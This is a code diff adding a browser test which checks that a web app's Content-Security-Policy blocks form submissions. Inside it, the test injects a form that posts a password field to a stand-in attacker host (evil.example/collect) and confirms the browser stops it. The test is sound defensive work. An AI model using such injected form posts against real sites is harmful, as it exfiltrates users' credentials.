@@ -188,6 +188,41 @@ describe("the security policy", () => {
     });
   });
 
+  it.each(["index.html", "help.html"])("keeps %s from sending a form anywhere", async (file) => {
+    const sentForms: string[] = [];
+    await context.route("https://evil.example/**", (route) => {
+      sentForms.push(route.request().url());
+      return route.fulfill({ contentType: "text/html", body: "<title>elsewhere</title>" });
+    });
+    const address = new URL(file, await serve()).href;
+    const response = await page.goto(address);
+    const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute("content");
+    const directives = (policy: string | null | undefined) =>
+      (policy ?? "").split(";").map((part) => part.trim());
+    expect(directives(meta)).toContain("form-action 'none'");
+    expect(directives(response?.headers()["content-security-policy"])).toContain("form-action 'none'");
+
+    await page.evaluate(() => {
+      const seen: string[] = [];
+      (window as unknown as { formViolations: string[] }).formViolations = seen;
+      document.addEventListener("securitypolicyviolation", (event) => seen.push(event.effectiveDirective));
+      const form = document.createElement("form");
+      form.method = "post";
+      form.action = "https://evil.example/collect";
+      const field = document.createElement("input");
+      field.name = "password";
+      field.value = "hunter2";
+      form.append(field);
+      document.body.append(form);
+      form.submit();
+    });
+    await expect
+      .poll(() => page.evaluate(() => (window as unknown as { formViolations: string[] }).formViolations))
+      .toContain("form-action");
+    expect(page.url()).toBe(address);
+    expect(sentForms).toEqual([]);
+  });
+
   it("keeps other sites from framing the app", async () => {
     const url = await serve();
     await page.setContent(`<iframe src="${url}" width="300" height="300"></iframe>`);
